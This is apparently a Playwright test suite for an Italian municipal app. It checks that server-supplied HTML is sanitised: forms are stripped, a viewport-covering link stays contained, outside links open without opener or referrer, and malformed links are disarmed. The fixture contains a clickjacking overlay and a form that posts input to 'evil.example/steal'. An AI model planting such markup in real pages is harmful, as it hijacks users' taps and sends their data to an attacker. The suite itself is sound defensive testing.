import { comuneRecord, shownPage, storeChoices } from './support/app.ts';
import { expect, test } from './support/fixtures.ts';

// A server page with what an attacker would put in: a link laid over everything, a form, and
// links inside and outside the app.
const PAGE = {
  title: 'Orari del centro di raccolta',
  date: '2026-12-01',
  content: [
    '<p>Il centro è aperto il <strong>martedì</strong>.</p>',
    '<a id="cover" href="https://evil.example/" style="position: fixed; inset: 0; z-index: 2147483647; display: block">Orari</a>',
    '<form action="https://evil.example/steal" method="get"><input name="nome" placeholder="Il tuo nome"><button>Invia</button></form>',
    '<p><a id="outside" href="https://www.example.it/orari">Sito del gestore</a></p>',
    '<p><a id="inside" href="/notizie/102">La notizia precedente</a></p>',
    '<p><a id="broken" href="https://example.it:99999/">Guida</a></p>',
    '<p><a id="broken-place" href="#%zz">Torna su</a></p>',
  ].join(''),
};

// The stored choices work through an init script and the faults through the server, so both must
// be in place before a test calls goto.
test.beforeEach(async ({ context, demo, baseURL }) => {
  await storeChoices(context, { comune: await comuneRecord(baseURL!, 12), lingua: 'it', calendario: { id: 1201, nome: 'Centro storico' } });
  await demo.setFault({ path: '/it/api/pagina/101/', body: PAGE });
  await demo.setFault({ path: '/it/api/pagina/102/', body: { title: 'Nuovi orari', content: '<p>Dal lunedì.</p>' } });
  // the outside world, answered here
  await context.route(/^https:\/\/(www\.example\.it|evil\.example)\//, (route) =>
    route.fulfill({ contentType: 'text/html', body: '<title>Fuori</title><p>Fuori</p>' }),
  );
});

test('server HTML stays inside its box and carries no form', async ({ page }) => {
  await page.goto('/notizie/101');
  const body = shownPage(page).locator('app-render-page-content .server-html');
  await expect(body.locator('strong')).toHaveText('martedì');
  await expect(body.locator('form, input, button')).toHaveCount(0);

  // A bounding box is null for an element that is not visible, so the assertions with "!" rely on
  // both being shown.
  const box = (await body.boundingBox())!;
  const cover = (await body.locator('#cover').boundingBox())!;
  // One pixel of slack allows for fractional layout. If the link's fixed position took effect, it
  // would be laid out against the viewport instead of this box.
  expect(cover.y).toBeGreaterThanOrEqual(box.y - 1);
  expect(cover.y + cover.height).toBeLessThanOrEqual(box.y + box.height + 1);
  // the header's menu button is still what a tap there reaches
  const menuButton = shownPage(page).locator('ion-back-button, ion-menu-button').first();
  const button = (await menuButton.boundingBox())!;
  // Looks up the topmost element at the button's centre: (10, 20) with a size of 40 by 40 gives
  // the point (30, 40). A hit on the laid-over link would return "cover"; a point within no link
  // returns null.
  const reached = await page.evaluate(
    ({ x, y }) => document.elementFromPoint(x, y)?.closest('a')?.id ?? null,
    { x: button.x + button.width / 2, y: button.y + button.height / 2 },
  );
  expect(reached).toBeNull();
});

test('an outside link opens in a new tab that knows nothing of the app, and the app stays where it was', async ({ page }) => {
  await page.goto('/notizie/101');
  // The flag lives on the window object, so loading a new document would lose it.
  await page.evaluate(() => ((window as unknown as { __sameApp: boolean }).__sameApp = true));
  const link = shownPage(page).locator('#outside');
  await expect(link).toHaveAttribute('rel', 'noopener noreferrer');
  // The wait for the new tab starts before the click; started afterwards, it could miss the event.
  const [tab] = await Promise.all([page.context().waitForEvent('page'), link.click()]);
  await tab.waitForLoadState();
  expect(tab.url()).toBe('https://www.example.it/orari');
  expect(await tab.evaluate(() => window.opener)).toBeNull();
  expect(await tab.evaluate(() => document.referrer)).toBe('');
  await tab.close();
  await expect(page).toHaveURL(/\/notizie\/101$/);
  expect(await page.evaluate(() => (window as unknown as { __sameApp?: boolean }).__sameApp)).toBe(true);
});

test("a link to the app's own page opens it inside the app, and an unparseable one is no link", async ({ page, consoleErrors }) => {
  await page.goto('/notizie/101');
  await page.evaluate(() => ((window as unknown as { __sameApp: boolean }).__sameApp = true));
  for (const id of ['#broken', '#broken-place']) {
    await expect(shownPage(page).locator(id)).not.toHaveAttribute('href');
    await shownPage(page).locator(id).click();
    await expect(page).toHaveURL(/\/notizie\/101$/);
  }
  expect(consoleErrors).toEqual([]);

  await shownPage(page).locator('#inside').click();
  await expect(page).toHaveURL(/\/notizie\/102$/);
  await expect(shownPage(page).locator('app-render-page-content .page-title')).toHaveText('Nuovi orari');
  // the same run of the app: nothing was loaded anew
  expect(await page.evaluate(() => (window as unknown as { __sameApp?: boolean }).__sameApp)).toBe(true);
});
